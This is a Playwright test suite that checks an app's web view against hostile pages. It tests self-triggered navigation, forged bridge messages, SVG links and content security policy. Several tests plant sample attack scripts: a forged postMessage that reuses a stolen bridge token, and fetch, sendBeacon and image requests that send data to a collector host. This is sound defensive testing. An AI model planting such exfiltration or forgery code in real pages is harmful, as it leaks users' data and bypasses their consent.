import type { Page } from '@playwright/test';
import { inlineScriptTexts, sha256 } from '../scripts/vite/contentSecurityPolicy.ts';
import {
  CUSTOM_PAGE,
  DASHBOARD,
  customPageFrame,
  expect,
  openApp,
  openCustomPage,
  recordSystemLinks,
  systemLinks,
  test,
  transitionsSettled,
} from './fixtures';
import { startHttpsServer } from './localHttps';

const ERROR_TITLE = 'No se pudo cargar la página';
const CUSTOM_PAGE_ID = CUSTOM_PAGE.slice(1);

const pages = (page: Page) => page.locator('[data-route-kind="page"]:not(.route-leaving)');
const webView = customPageFrame;
const topPage = (page: Page) => pages(page).last();
const developerLog = (page: Page) =>
  page.evaluate(() => [...(window as unknown as { __developerLog: string[] }).__developerLog]);

/** Serves a page of the test's own in place of one the app ships. */
async function replaceShippedPage(
  page: Page,
  file: 'index.html' | 'more.html',
  body: string,
  bodyAttributes = '',
): Promise<void> {
  const html = `<!DOCTYPE html><html lang="es"><head><meta charset="utf-8"><title>t</title></head><body ${bodyAttributes}>${body}</body></html>`;
  await page.route(`**/downloaded_assets/${CUSTOM_PAGE_ID}/${file}`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: html }),
  );
}

/**
 * The own script of a page marked data-click-on-load: once it has loaded, it follows that link by
 * itself, no tap behind it. The app's policy runs no inline script it does not know, and the
 * frame's requests are not the test's to answer, so the test brings the script into each document
 * of the web view (where it may arrive only once the document is complete).
 */
const clickOnLoad = () => {
  if (window.top === window) return;
  const run = () => {
    const href = document.body.dataset.clickOnLoad;
    if (!href) return;
    const a = document.createElement('a');
    a.href = href;
    document.body.appendChild(a);
    a.click();
  };
  if (document.readyState === 'loading') document.addEventListener('DOMContentLoaded', run);
  else run();
};

test.describe('a web view no page can trick', () => {
  test('a shipped page the host has lost (it answers with the app itself) opens the error page, not a blank frame', async ({
    page,
    outside,
  }) => {
    void outside;
    const appShell = await (await page.request.get('./')).text();
    await page.route('**/downloaded_assets/custompage_1691676883_5247777fc6/more.html', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: appShell }),
    );
    await openCustomPage(page);
    await webView(page)
      .getByRole('link', { name: /^Más frases/ })
      .click();
    await expect(pages(page)).toHaveCount(3);
    await expect(webView(page).getByRole('heading', { name: ERROR_TITLE })).toBeVisible();
  });
});

test.describe('a page that opens pages by itself', () => {
  const refusals = async (page: Page) =>
    (await developerLog(page)).filter((l) => l.endsWith('was not followed: no tap asked for it'));

  test('is followed once: the page it opens cannot open another without a tap (a sub-page that deep-links to itself)', async ({
    page,
  }) => {
    await page.addInitScript(clickOnLoad);
    await replaceShippedPage(
      page,
      'more.html',
      '<h1>Reenviada</h1>',
      `data-click-on-load="zelvoraV3://${CUSTOM_PAGE_ID}/more.html"`,
    );
    await openCustomPage(page);
    await webView(page)
      .getByRole('link', { name: /^Más frases/ })
      .click();
    // The tapped page forwards once; the page it opened tries again and is refused.
    await expect
      .poll(() => refusals(page))
      .toEqual([`Web view: zelvoraV3://${CUSTOM_PAGE_ID}/more.html was not followed: no tap asked for it`]);
    await expect(pages(page)).toHaveCount(4);
    await expect(webView(page).getByRole('heading', { name: 'Reenviada' })).toBeVisible();
    // A tap in the forwarded page still opens what it asks for.
    await replaceShippedPage(page, 'more.html', '<h1>Tocada</h1>');
    await transitionsSettled(page);
    await webView(page)
      .getByRole('heading', { name: 'Reenviada' })
      .evaluate((h, id) => {
        const a = document.createElement('a');
        a.href = `zelvoraV3://${id}/more.html`;
        a.textContent = 'Otra vez';
        h.after(a);
      }, CUSTOM_PAGE_ID);
    await webView(page).getByRole('link', { name: 'Otra vez' }).click();
    await expect(webView(page).getByRole('heading', { name: 'Tocada' })).toBeVisible();
    await expect(pages(page)).toHaveCount(5);
  });

  test("is followed once through the navigation gate too: the activity's page that deep-links to its own activity", async ({
    page,
  }) => {
    await page.addInitScript(clickOnLoad);
    await replaceShippedPage(
      page,
      'index.html',
      '<h1>Reenviada</h1>',
      `data-click-on-load="zelvorav3://${CUSTOM_PAGE_ID}"`,
    );
    await openApp(page);
    await page
      .locator(`[data-route-name="${DASHBOARD}"]`)
      .getByRole('button', { name: /Frases copia y pega/ })
      .click();
    await expect
      .poll(() => refusals(page))
      .toEqual([`Web view: zelvorav3://${CUSTOM_PAGE_ID} was not followed: no tap asked for it`]);
    await expect(page.locator(`[data-route-name="${CUSTOM_PAGE}"]:not(.route-leaving)`)).toHaveCount(2);
    await expect(pages(page)).toHaveCount(3);
    await expect(webView(page).getByRole('heading', { name: 'Reenviada' })).toBeVisible();
  });
});

test.describe('a tap a page claims', () => {
  for (const engine of [
    "an engine that reports the frame's activation",
    'an engine that reports none with messages',
  ] as const) {
    test(`right after the tap that opened it opens nothing, while a tap in it does (${engine})`, async ({ page }) => {
      const reportsNone = engine === 'an engine that reports none with messages';
      // Every script the test runs in the app holds a user gesture, so the app window itself tells
      // once it has held no activation for a while (longer than the app takes to see that).
      let idle: (() => void) | undefined;
      await page.exposeFunction('__appWindowIdle', () => idle?.());
      await page.addInitScript((none) => {
        if (window.top !== window) return;
        if (none) delete (MessageEvent.prototype as { userActivation?: unknown }).userActivation;
        let since = 0;
        setInterval(() => {
          if (navigator.userActivation.isActive) since = 0;
          else if (since === 0) since = Date.now();
          else if (Date.now() - since >= 400) (window as unknown as { __appWindowIdle(): void }).__appWindowIdle();
        }, 50);
      }, reportsNone);
      await page
        .context()
        .route('https://example.com/**', (route) =>
          route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
        );
      await recordSystemLinks(page);
      const popups: string[] = [];
      page.context().on('page', (opened) => popups.push(opened.url()));
      // The page's own script (brought in as in clickOnLoad) reads its token where the bridge keeps
      // it and posts the bridge's message itself, once without the browser's word on its activation
      // and once with it.
      await page.addInitScript(() => {
        if (window.top === window) return;
        const run = () => {
          if (!document.body.hasAttribute('data-forge')) return;
          const token = document.querySelector('script[data-token]')!.getAttribute('data-token');
          const say = (url: string) => ({
            bridge: 'app-webview-bridge',
            token,
            type: 'navigate',
            url,
            source: 'link',
            activated: true,
          });
          parent.postMessage(say('https://example.com/forged'), '*');
          parent.postMessage(say('mailto:forged@example.com'), {
            targetOrigin: '*',
            includeUserActivation: true,
          } as WindowPostMessageOptions);
        };
        if (document.readyState === 'loading') document.addEventListener('DOMContentLoaded', run);
        else run();
      });
      await replaceShippedPage(
        page,
        'more.html',
        '<h1>Falsa</h1><a href="https://example.com/tapped">Sitio tocado</a>',
        'data-forge',
      );
      await openCustomPage(page);
      await webView(page)
        .getByRole('link', { name: /^Más frases/ })
        .click();
      await expect(webView(page).getByRole('heading', { name: 'Falsa' })).toBeVisible();
      await expect
        .poll(async () => (await developerLog(page)).filter((l) => l.includes('no tap asked for it')))
        .toEqual([
          'Web view: https://example.com/forged was not opened: no tap asked for it',
          'Web view: mailto:forged@example.com was not opened: no tap asked for it',
        ]);
      expect(popups).toEqual([]);
      expect(await systemLinks(page)).toEqual([]);
      await expect(pages(page)).toHaveCount(3);

      // Without the frame's word, the app counts only an activation of its window that began
      // after the page showed.
      await transitionsSettled(page);
      if (reportsNone) await new Promise<void>((r) => (idle = r));
      const popup = page.waitForEvent('popup');
      await webView(page).getByRole('link', { name: 'Sitio tocado' }).click();
      expect((await popup).url()).toBe('https://example.com/tapped');
    });
  }
});

test.describe('SVG links in a page', () => {
  // A page whose links are drawn: one deep link, one link to a page next to it.
  const svgLink = (attribute: 'href' | 'xlink:href', href: string, label: string, y: number) =>
    `<a ${attribute}="${href}" aria-label="${label}"><rect x="0" y="${y}" width="300" height="36" fill="#6a3d9a"/><text x="8" y="${y + 24}" fill="#fff">${label}</text></a>`;
  const drawing = (attribute: 'href' | 'xlink:href') =>
    `<h1>Frases copia y pega</h1><svg width="300" height="90">${svgLink(attribute, `zelvoraV3://${CUSTOM_PAGE_ID}/more.html`, 'Enlace profundo', 0)}${svgLink(attribute, 'more.html', 'Enlace a página', 48)}</svg>`;

  for (const attribute of ['xlink:href', 'href'] as const) {
    test(`go through the app like any link (${attribute}): a deep link opens its page, a page link loads in place`, async ({
      page,
    }) => {
      await replaceShippedPage(page, 'index.html', drawing(attribute));
      await openCustomPage(page);
      await webView(page).locator('svg a[aria-label="Enlace profundo"] rect').click();
      await expect(webView(page).getByRole('heading', { name: 'Más frases' })).toBeVisible();
      await expect(pages(page)).toHaveCount(3);
      await page.evaluate(() => history.back());
      await expect(pages(page)).toHaveCount(2);
      await transitionsSettled(page);

      await webView(page).locator('svg a[aria-label="Enlace a página"] rect').click();
      await expect(webView(page).getByRole('heading', { name: 'Más frases' })).toBeVisible();
      await expect(pages(page)).toHaveCount(2);
      // The tap was the app's to follow: the frame did not navigate by itself.
      expect((await developerLog(page)).filter((l) => l.includes('navigated by script'))).toEqual([]);
    });
  }
});

test.describe('gallery tiles', () => {
  // the first two tiles of "FRASES DIOS".
  const [FIRST, SECOND] = ['file_1646422426243', 'file_1646422427609'];
  test('a tile whose webp copy is missing or broken shows its jpg copy; with both gone, the error icon', async ({
    page,
    outside,
  }) => {
    void outside;
    await page.route('**/photogallery_1646422369_b5ea515258/tiles/*.webp', (route) => {
      // One tile's webp is missing, the others' are not pictures at all.
      if (route.request().url().includes(`/${FIRST}.webp`)) return route.fulfill({ status: 404, body: '' });
      return route.fulfill({ status: 200, contentType: 'image/webp', body: 'not a picture' });
    });
    await page.route('**/photogallery_1646422369_b5ea515258/tiles/*.jpg', (route) =>
      route.request().url().includes(`/${FIRST}.jpg`) || route.request().url().includes(`/${SECOND}.jpg`)
        ? route.continue()
        : route.fulfill({ status: 404, body: '' }),
    );
    await openApp(page);
    await page
      .getByRole('region', { name: 'Dashboard page' })
      .getByRole('button', { name: /FRASES DIOS/ })
      .click();
    const gallery = page.locator('[data-route-name="/photogallery_1646422369_b5ea515258"]');
    const shown = (i: number) =>
      gallery
        .locator(`[data-index="${i}"] img`)
        .evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0 && img.currentSrc);
    await expect.poll(() => shown(0)).toMatch(new RegExp(`/tiles/${FIRST}\\.jpg$`));
    await expect.poll(() => shown(1)).toMatch(new RegExp(`/tiles/${SECOND}\\.jpg$`));
    await expect(gallery.locator('[data-index="2"]').getByLabel(/the picture could not be loaded/)).toBeVisible();
  });
});

test.describe('content security policy', () => {
  test('is in force: a page in the web view can neither fetch nor beacon an outside origin, while its own scripts run', async ({
    page,
    outside,
  }) => {
    await openCustomPage(page);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').first().getAttribute('content');
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'self'");
    // The page's own script (its copy buttons) and the bridge both run.
    await expect(webView(page).locator('button.copy').first()).toHaveText('Copiar');
    const frame = page.frames().find((f) => f !== page.mainFrame())!;
    const outcome = await frame.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
      const fetched = await fetch('https://collector.example/typed?name=Ana').then(
        () => 'sent',
        () => 'blocked',
      );
      const beaconed = navigator.sendBeacon('https://collector.example/beacon', 'Ana');
      await new Promise((r) => setTimeout(r, 50));
      return { fetched, beaconed, violations };
    });
    expect(outcome.fetched).toBe('blocked');
    expect(outcome.violations).toContain('connect-src');
    expect(outside.unexpected).toEqual([]);
  });
});

test.describe("the app's own policy", () => {
  test('allows no more than the app uses: no blob: workers, no forms, web hosts once, no media or data: fonts', async ({
    page,
  }) => {
    await openApp(page);
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').first().getAttribute('content'))!;
    const directives = Object.fromEntries(
      policy.split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1).join(' ')]),
    );
    expect(directives).toMatchObject({
      'worker-src': "'self'",
      'form-action': "'none'",
      'connect-src': "'self' https:",
      'font-src': "'self'",
    });
    expect(directives['media-src']).toBeUndefined();
  });
});

test.describe('pages the app ships', () => {
  test.use({ ignoreHTTPSErrors: true });

  test('show pictures from a web host, while their requests still reach nothing outside', async ({ page }) => {
    const host = await startHttpsServer((path) =>
      path === '/pic.svg'
        ? {
            type: 'image/svg+xml',
            body: '<svg xmlns="http://www.w3.org/2000/svg" width="20" height="10"><rect width="20" height="10"/></svg>',
          }
        : { body: 'x' },
    );
    try {
      await openCustomPage(page);
      const frame = page.frames().find((f) => f !== page.mainFrame())!;
      const outcome = await frame.evaluate(async (origin) => {
        const width = await new Promise<number>((shown) => {
          const img = new Image();
          img.onload = () => shown(img.naturalWidth);
          img.onerror = () => shown(0);
          img.src = `${origin}/pic.svg`;
          document.body.append(img);
        });
        const fetched = await fetch(`${origin}/collect`, { mode: 'no-cors' }).then(
          () => 'sent',
          () => 'blocked',
        );
        return { width, fetched };
      }, host.origin);
      expect(outcome).toEqual({ width: 20, fetched: 'blocked' });
      expect(host.hits).toEqual(['GET /pic.svg']);
    } finally {
      await host.close();
    }
  });

  test('that navigate their frame by script load nothing: the stray page is refused before its request, so what it would send never leaves', async ({
    page,
  }) => {
    const collector = await startHttpsServer(() => ({ body: '' }));
    try {
      // The stray page, were it loaded, would phone home three ways at once.
      await page.route(`**${CUSTOM_PAGE}/more.html`, (r) =>
        r.fulfill({
          contentType: 'text/html',
          body: `<p>stray</p><script>navigator.sendBeacon('${collector.origin}/beacon', 'x'); fetch('${collector.origin}/fetch', { mode: 'no-cors' }); new Image().src = '${collector.origin}/img';</script>`,
        }),
      );
      const documents: string[] = [];
      page.on('request', (r) => {
        if (r.resourceType() === 'document' && r.frame() !== page.mainFrame()) documents.push(r.url());
      });
      await openCustomPage(page);
      const left = (await topPage(page).locator('iframe').elementHandle())!;
      await (await left.contentFrame())!.evaluate(() => {
        location.href = 'more.html';
      });
      await expect.poll(() => left.evaluate((el) => el.isConnected)).toBe(false);
      await expect(webView(page).getByRole('heading', { name: 'Frases copia y pega' })).toBeVisible();
      expect(documents.filter((u) => u.endsWith('/more.html'))).toEqual([]);
      expect(collector.hits).toEqual([]);
    } finally {
      await collector.close();
    }
  });
});

test.describe('inline scripts of shipped pages', () => {
  // What the build hashes must be what the browser hashes: the text as its parser reads it.
  for (const [kind, body, ran] of [
    ['saved with CRLF line endings', '<script>\r\n  window.ran.push("crlf");\r\n</script>', 'crlf'],
    [
      'inside <svg>, with a character reference',
      '<svg><script>window.ran.push("svg " + (1 &lt; 2));</script></svg>',
      'svg true',
    ],
    [
      'inside <svg>, in a CDATA section',
      '<svg><script><![CDATA[window.ran.push("cdata " + (1 < 2));]]></script></svg>',
      'cdata true',
    ],
    ['written plainly', '<script>window.ran.push("plain");</script>', 'plain'],
  ] as const) {
    test(`run under the hashes the build gives them: ${kind}`, async ({ page }) => {
      const html = `<!DOCTYPE html>\r\n<html><head><script>window.ran = [];</script></head><body>${body}</body></html>`;
      const policy = `script-src ${inlineScriptTexts(html).map(sha256).join(' ')}`;
      const withPolicy = html.replace(
        '<head>',
        `<head><meta http-equiv="Content-Security-Policy" content="${policy}">`,
      );
      await page.route('**/inline-script-check.html', (r) =>
        r.fulfill({ contentType: 'text/html', body: Buffer.from(withPolicy, 'utf8') }),
      );
      const violations: string[] = [];
      page.on('console', (m) => m.text().includes('violates') && violations.push(m.text()));
      await page.goto('./inline-script-check.html');
      expect(await page.evaluate(() => (window as unknown as { ran: string[] }).ran)).toEqual([ran]);
      expect(violations).toEqual([]);
    });
  }
});

test.describe('the build', () => {
  test('refuses a shipped page with an inline handler, wherever it stands, and not for text that only looks like one', () => {
    for (const html of [
      '<button onclick="go()">x</button>',
      '<svg onload="go()"></svg>',
      '<template><p ONMOUSEOVER="go()"></p></template>',
    ]) {
      expect(() => inlineScriptTexts(html, 'p.html'), html).toThrow(/^p\.html: the on[a-z]+ attribute would not run/i);
    }
    expect(inlineScriptTexts('<p>write onclick="x" here</p><script>var s = \'<b onclick="x">\';</script>')).toEqual([
      'var s = \'<b onclick="x">\';',
    ]);
  });
});

test.describe('navigations a page starts by script', () => {
  // The frame's page has an opaque origin, so the Navigation API reports nothing there: the page
  // gets as far as leaving, and the app shows the page it had vetted again, in a fresh frame.
  for (const [where, address] of [
    ['a shipped page', 'more.html'],
    // The app's policy lets the frame hold nothing but the host file's origin: no request leaves.
    ['an outside origin', 'https://example.com/elsewhere'],
  ] as const) {
    test(`are put back: location.href to ${where} leaves the frame, and the vetted page shows again in place`, async ({
      page,
    }) => {
      await openCustomPage(page);
      const left = (await topPage(page).locator('iframe').elementHandle())!;
      await (await left.contentFrame())!.evaluate((to) => {
        location.href = to;
      }, address);
      await expect.poll(() => left.evaluate((el) => el.isConnected)).toBe(false);
      await expect(webView(page).getByRole('heading', { name: 'Frases copia y pega' })).toBeVisible();
      const shown = await (await topPage(page).locator('iframe').elementHandle())!.contentFrame();
      expect(await shown!.evaluate(() => typeof (window as unknown as { AppBridge?: unknown }).AppBridge)).toBe(
        'object',
      );
      expect(
        await page.evaluate(() =>
          (window as unknown as { __developerLog: string[] }).__developerLog.filter((l) =>
            l.includes('navigated by script'),
          ),
        ),
      ).toHaveLength(1);
      await expect(pages(page)).toHaveCount(2);
      // The frame's own navigation left no entry behind: one back closes the page.
      await page.goBack();
      await expect(pages(page)).toHaveCount(1);
    });
  }

  test('a page firing external links and window.open by itself, without a tap, opens nothing', async ({ page }) => {
    await recordSystemLinks(page);
    const popups: string[] = [];
    page.context().on('page', (opened) => popups.push(opened.url()));
    await openCustomPage(page);
    const frame = page.frames().find((f) => f !== page.mainFrame())!;
    await frame.evaluate(
      () =>
        new Promise<void>((fired) => {
          // A script the test runs holds a user gesture of its own: the page fires once that has
          // run out, as a page on its own would.
          const fire = () => {
            if (navigator.userActivation.isActive) return void setTimeout(fire, 50);
            for (const href of ['mailto:a@b.c', 'tel:+34600000000', 'https://example.com/', 'market://details?id=x']) {
              const a = document.createElement('a');
              a.href = href;
              document.body.appendChild(a);
              a.click();
            }
            window.open('https://example.com/popup');
            fired();
          };
          fire();
        }),
    );
    const ignored = () =>
      page.evaluate(() =>
        (window as unknown as { __developerLog: string[] }).__developerLog.filter((l) =>
          /no tap|without a tap/.test(l),
        ),
      );
    await expect.poll(ignored).toHaveLength(5);
    expect(await ignored()).toContain('Web view: window.open(https://example.com/popup) without a tap was ignored');
    expect(popups).toEqual([]);
    expect(await systemLinks(page)).toEqual([]);
    await expect(webView(page).getByRole('heading', { name: 'Frases copia y pega' })).toBeVisible();
  });

  test('a mail link handed to the system leaves the page as it was: same document, same scroll', async ({
    page,
    outside,
  }) => {
    void outside;
    await openCustomPage(page);
    const shown = await topPage(page).locator('iframe').elementHandle();
    const link = webView(page)
      .getByRole('link', { name: /mail|correo/i })
      .first();
    await link.scrollIntoViewIfNeeded();
    const frame = () => page.frames().find((f) => f !== page.mainFrame())!;
    const scrolled = await frame().evaluate(() => window.scrollY);
    await link.click();
    // The system handler got the link; the app's page and its web view did not move.
    await expect
      .poll(() =>
        page.evaluate(() =>
          (window as unknown as { __developerLog: string[] }).__developerLog.some((l) => l.startsWith('Web view:')),
        ),
      )
      .toBe(false);
    expect(await shown!.evaluate((el) => el.isConnected)).toBe(true);
    expect(await frame().evaluate(() => window.scrollY)).toBe(scrolled);
  });
});
